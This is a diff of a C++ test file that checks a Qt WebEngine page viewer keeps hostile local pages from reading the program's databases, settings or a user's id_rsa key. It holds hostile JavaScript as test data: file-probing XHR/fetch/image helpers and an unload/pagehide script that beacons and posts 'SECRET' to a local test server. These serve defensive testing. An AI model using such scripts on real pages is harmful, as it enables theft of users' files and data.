@@ -16,7 +16,9 @@
 #include <QWebEngineView>
 #include <sys/stat.h>
 
+#include "platform/pagehome.h"
 #include "platform/pageview.h"
+#include "platform/sysfolder.h"
 #include "store/guard.h"
 #include "store/textfile.h"
 #include "support/fixture.h"
@@ -74,6 +76,26 @@ class CountingServer {
   QTcpServer server_;
 };
 
+// A page whose script probes addresses: readSync(u) answers what an XHR
+// read ("read:…" or "refused"); readAsync(u) and picture(u) leave in
+// window.got[u] what a fetch read or whether a picture loaded.
+QByteArray probePage(const QString& heading, const QString& body) {
+  return store::encodeText(QStringLiteral("<html><head><script>"
+                                          "window.got = {};"
+                                          "function readSync(u) {"
+                                          " try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send();"
+                                          "  return 'read:' + x.responseText; } catch (e) { return 'refused'; } }"
+                                          "function readAsync(u) {"
+                                          " fetch(u).then(function(r) { return r.text(); })"
+                                          "  .then(function(t) { window.got[u] = 'read:' + t; },"
+                                          "        function() { window.got[u] = 'refused'; }); }"
+                                          "function picture(u) {"
+                                          " var i = new Image(); i.onload = function() { window.got[u] = 'loaded'; };"
+                                          " i.onerror = function() { window.got[u] = 'refused'; }; i.src = u; }"
+                                          "</script></head><body><p>") +
+                           heading + "</p>" + body + "</body></html>");
+}
+
 // A program folder whose data holds a hostile record page, and the user's
 // files beside it.
 struct HostileRoot {
@@ -103,23 +125,71 @@ struct HostileRoot {
     page = folder + "/1.htm";
     writePage("");
   }
-  void writePage(const QString& body) const {
-    testsupport::writeFile(page, store::encodeText(QStringLiteral("<html><head><script>"
-                                                                  "window.got = {};"
-                                                                  "function readSync(u) {"
-                                                                  " try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send();"
-                                                                  "  return 'read:' + x.responseText; } catch (e) { return 'refused'; } }"
-                                                                  "function readAsync(u) {"
-                                                                  " fetch(u).then(function(r) { return r.text(); })"
-                                                                  "  .then(function(t) { window.got[u] = 'read:' + t; },"
-                                                                  "        function() { window.got[u] = 'refused'; }); }"
-                                                                  "function picture(u) {"
-                                                                  " var i = new Image(); i.onload = function() { window.got[u] = 'loaded'; };"
-                                                                  " i.onerror = function() { window.got[u] = 'refused'; }; i.src = u; }"
-                                                                  "</script></head><body><p>记录页</p>") +
-                                                   body + "</body></html>"));
-  }
+  void writePage(const QString& body) const { testsupport::writeFile(page, probePage(QStringLiteral("记录页"), body)); }
   QString fileUrl(const QString& path) const { return QUrl::fromLocalFile(path).toString(); }
+};
+
+
+// A data root as the program keeps it (its databases, with lumtrace.ini
+// beside them) with every other store of the program in place, each holding
+// a secret; a hostile record page; two big categories of stored personal
+// resources, one of them a hostile page; the user's own folder with a
+// hostile page in it; a private copy in the cache with a hostile page.
+struct StoreRoot {
+  testsupport::DataRoot data;
+  QString prog, cadrum, recordPage, personal, personalPage, otherDoc, otherBigDoc, home, importedPage, preview,
+      previewPage;
+
+  StoreRoot() {
+    prog = data.root();
+    // As the start-up chain does.
+    store::guardFolder(prog);
+    cadrum = prog + "/cadrum";
+    QImage picture(8, 8, QImage::Format_RGB32);
+    picture.fill(Qt::red);
+    const auto pictureAt = [&](const QString& path) {
+      QDir().mkpath(QFileInfo(path).path());
+      picture.save(path);
+    };
+    using testsupport::writeFile;
+    writeFile(cadrum + "/5211098735/982612741317.htm", "jl50\r\nwd9SECRET\r\n");
+    writeFile(cadrum + "/5211098735/535589109827.htm", "/home/user/SECRET\r\n");
+    writeFile(cadrum + "/coolsys.ini", "\r\nSECRET keyword\r\n");
+    writeFile(cadrum + "/1997258251/779809876576.htm", "1 SECRET\r\n");
+    writeFile(cadrum + "/5011087635/158758323177.HTM", "2 SECRET\r\n");
+    writeFile(cadrum + "/5173982377/801108901036.htm", "\"0SECRET\"\r\n");
+    writeFile(cadrum + "/5508974623/sysupset.ini", "21 SECRET\r\n");
+    writeFile(cadrum + "/9800990069/tvcd.mdb-journal", QByteArray("\xd9\xd5\x05\xf9\x20\xa1\x63\xd7SECRET", 14));
+    QFile::copy(cadrum + "/9800990069/tvcd.mdb", cadrum + "/5999282828/notes.jpg");
+    writeFile(cadrum + "/5678909090/100378901021.htm", store::encodeText(QStringLiteral("\r\n<p class=a1>代码段</p>\r\n")));
+    recordPage = cadrum + "/7078991652/1.htm";
+    writeFile(recordPage, probePage(QStringLiteral("记录页"), {}));
+    pictureAt(cadrum + "/7078991652/1.files/own.png");
+    pictureAt(cadrum + "/5999282828/other.png");
+
+    personal = prog + QStringLiteral("/个人资源管理");
+    personalPage = personal + QStringLiteral("/技术文档/1010011001.htm");
+    writeFile(personalPage, probePage(QStringLiteral("个人页"), {}));
+    pictureAt(personal + QStringLiteral("/技术文档/1010011001.files/own.png"));
+    otherDoc = personal + QStringLiteral("/技术文档/1010011002.htm");
+    writeFile(otherDoc, "OTHER-DOC SECRET");
+    pictureAt(personal + QStringLiteral("/技术文档/1010011002.files/pic.png"));
+    otherBigDoc = personal + QStringLiteral("/其他/1020011001.htm");
+    writeFile(otherBigDoc, "OTHER-DOC SECRET");
+    pictureAt(personal + "/tvqrvx.jpg");
+
+    home = QFileInfo(prog).path() + "/home";
+    writeFile(home + "/id_rsa", "SECRET-KEY");
+    importedPage = home + "/imported.htm";
+    writeFile(importedPage, probePage(QStringLiteral("导入页"), {}));
+
+    preview = platform::cacheFolderPath() + "/preview";
+    previewPage = preview + "/copy.htm";
+    writeFile(previewPage, probePage(QStringLiteral("预览页"), {}));
+    pictureAt(preview + "/copy.files/own.png");
+    writeFile(platform::cacheFolderPath() + "/other/kept.htm", "SECRET");
+  }
+  QString inData(const QString& rel) const { return cadrum + "/" + rel; }
 };
 
 using testsupport::loadPage;
@@ -207,6 +277,168 @@ TEST(PageConfinement, ScriptsReadNoFileAndPicturesComeFromTheDataFolderOnly) {
   }
   // The window still answers after the FIFO: the program's own script runs.
   EXPECT_EQ(evaluate(pv, "1 + 1").toInt(), 2);
+}
+
+// No database, settings file, user file, favourites, search history or note
+// store of the program is served to any page, whatever folder or name it
+// has; a record page keeps the pictures of the content folders and the
+// code page beside the favourites; a personal resource's page has its own
+// file and companion folder only; a page of the user's folders its own file
+// alone; a private copy in the cache its own folder.
+TEST(PageConfinement, NoStoreOfTheProgramIsServedAndEachPageHasItsOwnFilesOnly) {
+  StoreRoot r;
+  using platform::PageHome;
+  const PageHome record = PageHome::ofLocalPage(r.recordPage), personal = PageHome::ofLocalPage(r.personalPage),
+                 imported = PageHome::ofLocalPage(r.importedPage), preview = PageHome::ofLocalPage(r.previewPage);
+  const struct {
+    const char* name;
+    const PageHome& home;
+    QString path;
+    bool served;
+  } cases[] = {
+      {"a record page's own picture", record, r.inData("7078991652/1.files/own.png"), true},
+      {"a picture of another content folder", record, r.inData("5999282828/other.png"), true},
+      {"the code page beside the favourites", record, r.inData("5678909090/100378901021.htm"), true},
+      {"the user file", record, r.inData("5211098735/982612741317.htm"), false},
+      {"another file of the settings folder", record, r.inData("5211098735/535589109827.htm"), false},
+      {"the favourites", record, r.inData("5678909090/109089090991.htm"), false},
+      {"the search history", record, r.inData("6809854763/slinkmore.htm"), false},
+      {"the content database with the notes", record, r.inData("9800990069/tvcd.mdb"), false},
+      {"the content database's journal", record, r.inData("9800990069/tvcd.mdb-journal"), false},
+      {"the program database", record, r.inData("7573241925/tvcd.mdb"), false},
+      {"a database named as a picture", record, r.inData("5999282828/notes.jpg"), false},
+      {"the keyword list", record, r.inData("coolsys.ini"), false},
+      {"the note-button flag", record, r.inData("1997258251/779809876576.htm"), false},
+      {"the skin file, named in capitals", record, r.inData("5011087635/158758323177.HTM"), false},
+      {"the message list", record, r.inData("5173982377/801108901036.htm"), false},
+      {"the update settings", record, r.inData("5508974623/sysupset.ini"), false},
+      {"a personal page itself", personal, r.personalPage, true},
+      {"its own companion folder's picture", personal, r.personal + QStringLiteral("/技术文档/1010011001.files/own.png"), true},
+      {"another stored document", personal, r.otherDoc, false},
+      {"another document's picture", personal, r.personal + QStringLiteral("/技术文档/1010011002.files/pic.png"), false},
+      {"a document of another big category", personal, r.otherBigDoc, false},
+      {"the personal database", personal, r.personal + "/per.mdb", false},
+      {"the personal folder's start picture", personal, r.personal + "/tvqrvx.jpg", false},
+      {"a page of the user's folder itself", imported, r.importedPage, true},
+      {"the user's key beside it", imported, r.home + "/id_rsa", false},
+      {"a private copy's picture", preview, r.preview + "/copy.files/own.png", true},
+      {"another folder of the cache", preview, platform::cacheFolderPath() + "/other/kept.htm", false},
+      {"the settings file of the program folder, to a page beside it", PageHome::ofLocalPage(r.prog + "/x.htm"),
+       r.prog + "/lumtrace.ini", false},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    ASSERT_TRUE(QFileInfo(c.path).isFile()) << c.path.toStdString();
+    EXPECT_EQ(c.home.mayServe(c.path), c.served);
+  }
+}
+
+// What a hostile page reads by every road (a request, a fetch, a picture,
+// relative or under another page's address): a record
+// page, a personal resource's page, an imported page of the user's folder
+// and a private copy of one each read their own files and nothing else.
+// Each page is shown twice.
+TEST(PageConfinement, AHostilePageReadsNoStoreAndNoOtherDocument) {
+  StoreRoot r;
+  using platform::PageView;
+  // Pages the program showed before: their addresses are known to the engine.
+  const QString otherDocAddress = PageView::urlOf(r.otherDoc).toString();
+  const QString userFileInData = PageView::urlOf(r.inData("5211098735/982612741317.htm")).toString();
+  const QString contentPicture = PageView::urlOf(r.inData("5999282828/other.png")).toString();
+  const QString personalPicture = PageView::urlOf(r.personal + "/tvqrvx.jpg").toString();
+  struct Probe {
+    QString address;
+    const char* want;  // "refused", "loaded" (a picture), or a text read
+  };
+  const struct {
+    const char* name;
+    QString page;
+    const char* heading;
+    std::vector<Probe> probes;
+  } pages[] = {
+      {"a record page",
+       r.recordPage,
+       "记录页",
+       {{"1.files/own.png", "loaded"},
+        {"../5999282828/other.png", "loaded"},
+        {"../5678909090/100378901021.htm", "代码段"},
+        {"../5211098735/982612741317.htm", "refused"},
+        {"../5678909090/109089090991.htm", "refused"},
+        {"../9800990069/tvcd.mdb", "refused"},
+        {"../9800990069/tvcd.mdb-journal", "refused"},
+        {"../6809854763/slinkmore.htm", "refused"},
+        {"../5999282828/notes.jpg", "refused"},
+        {"../coolsys.ini", "refused"},
+        {"../../lumtrace.ini", "refused"},
+        {"../../个人资源管理/per.mdb", "refused"},
+        {"../../个人资源管理/技术文档/1010011002.htm", "refused"},
+        {otherDocAddress, "refused"},
+        {personalPicture, "refused"}}},
+      {"a personal resource's page",
+       r.personalPage,
+       "个人页",
+       {{"1010011001.files/own.png", "loaded"},
+        {"1010011001.htm", "个人页"},
+        {"1010011002.htm", "refused"},
+        {"1010011002.files/pic.png", "refused"},
+        {"../其他/1020011001.htm", "refused"},
+        {"../per.mdb", "refused"},
+        {"../tvqrvx.jpg", "refused"},
+        {"../../lumtrace.ini", "refused"},
+        {"../../cadrum/5211098735/982612741317.htm", "refused"},
+        {otherDocAddress, "refused"},
+        {userFileInData, "refused"},
+        {contentPicture, "refused"}}},
+      {"an imported page of the user's folder",
+       r.importedPage,
+       "导入页",
+       {{"imported.htm", "导入页"},
+        {"id_rsa", "refused"},
+        {otherDocAddress, "refused"},
+        {userFileInData, "refused"},
+        {personalPicture, "refused"},
+        // A page written outside the data (a report) takes a content
+        // folder's pictures under its address.
+        {contentPicture, "loaded"}}},
+      {"a private copy in the cache",
+       r.previewPage,
+       "预览页",
+       {{"copy.files/own.png", "loaded"},
+        {"../other/kept.htm", "refused"},
+        {otherDocAddress, "refused"},
+        {userFileInData, "refused"},
+        {contentPicture, "refused"}}},
+  };
+  platform::PageView pv;
+  pv.resize(400, 300);
+  for (const auto& p : pages) {
+    for (int round = 0; round < 2; ++round) {
+      ASSERT_TRUE(loadPage(pv, p.page));
+      ASSERT_TRUE(testsupport::bodyOf(pv).contains(QString::fromUtf8(p.heading))) << p.name;
+      for (const Probe& c : p.probes) {
+        SCOPED_TRACE(std::string(p.name) + ": " + c.address.toStdString() + " #" + std::to_string(round));
+        const QString want = QString::fromUtf8(c.want);
+        if (want == "loaded") {
+          evaluate(pv, QStringLiteral("picture(%1)").arg(js(c.address)));
+          EXPECT_EQ(answerOf(pv, c.address), want);
+          continue;
+        }
+        const QString read = evaluate(pv, QStringLiteral("readSync(%1)").arg(js(c.address))).toString();
+        evaluate(pv, QStringLiteral("readAsync(%1)").arg(js(c.address)));
+        const QString fetched = answerOf(pv, c.address);
+        // The page's scheme serves no fetch at all.
+        EXPECT_EQ(fetched, "refused");
+        if (want == "refused") EXPECT_EQ(read, want);
+        else EXPECT_TRUE(read.startsWith("read:") && read.contains(want)) << read.toStdString();
+        EXPECT_FALSE(read.contains("SECRET") || read.contains("SQLite")) << read.toStdString();
+        // Not read as a picture either.
+        if (want == "refused") {
+          evaluate(pv, QStringLiteral("delete window.got[%1]; picture(%1)").arg(js(c.address)));
+          EXPECT_EQ(answerOf(pv, c.address), "refused");
+        }
+      }
+    }
+  }
 }
 
 // Nothing leaves for the network from a data page: no picture, no request,
@@ -297,6 +529,47 @@ TEST(PageConfinement, APageThatIsNoRegularFileOrLeadsOutIsNotShown) {
       ASSERT_TRUE(loadPage(pv, root.page));
       EXPECT_TRUE(testsupport::bodyOf(pv).contains(QStringLiteral("记录页")));
     }
+  }
+}
+
+// Leaving a data page for a web address the program opens (a menu's web
+// link) opens no road to the network for the page being left: its unload,
+// pagehide and beforeunload handlers, its interval and its beacons send
+// nothing; only the program's own navigation reaches the server. Twice.
+TEST(PageConfinement, ADataPageBeingLeftForTheWebSendsNothing) {
+  CountingServer server;
+  HostileRoot root;
+  const QString out = server.address("");
+  root.writePage(QStringLiteral("<script>"
+                                "var srv = %1;"
+                                "function send(p) {"
+                                " try { navigator.sendBeacon(srv + p + '-beacon', 'SECRET'); } catch (e) {}"
+                                " try { fetch(srv + p + '-fetch', {method: 'POST', body: 'SECRET', keepalive: true, mode: 'no-cors'}).catch(function(){}); } catch (e) {}"
+                                " try { new Image().src = srv + p + '-img'; } catch (e) {}"
+                                " try { var x = new XMLHttpRequest(); x.open('GET', srv + p + '-xhr', false); x.send(); } catch (e) {} }"
+                                "addEventListener('beforeunload', function() { send('/beforeunload'); });"
+                                "addEventListener('pagehide', function() { send('/pagehide'); location.href = srv + '/pagehide-nav'; });"
+                                "addEventListener('unload', function() { send('/unload'); });"
+                                "document.addEventListener('visibilitychange', function() { send('/visibility'); });"
+                                "setInterval(function() { send('/interval'); }, 5);"
+                                "</script>")
+                     .arg(js(out)));
+  platform::PageView pv;
+  pv.resize(400, 300);
+  pv.show();
+  for (int round = 0; round < 2; ++round) {
+    SCOPED_TRACE(round);
+    ASSERT_TRUE(loadPage(pv, root.page));
+    ASSERT_TRUE(testsupport::bodyOf(pv).contains(QStringLiteral("记录页")));
+    // The second time with a place in the page, which its request leaves out.
+    pv.navigate(server.address(round == 0 ? "/menu" : "/menu#part"));
+    ASSERT_TRUE(waitFor([&] { return testsupport::bodyOf(pv).contains("web page"); }));
+    // Late beacons have their chance to arrive.
+    QTest::qWait(500);
+    QStringList got = server.paths;
+    got.removeAll("/favicon.ico");
+    EXPECT_EQ(got, QStringList{"/menu"}) << got.join(' ').toStdString();
+    server.paths.clear();
   }
 }
 
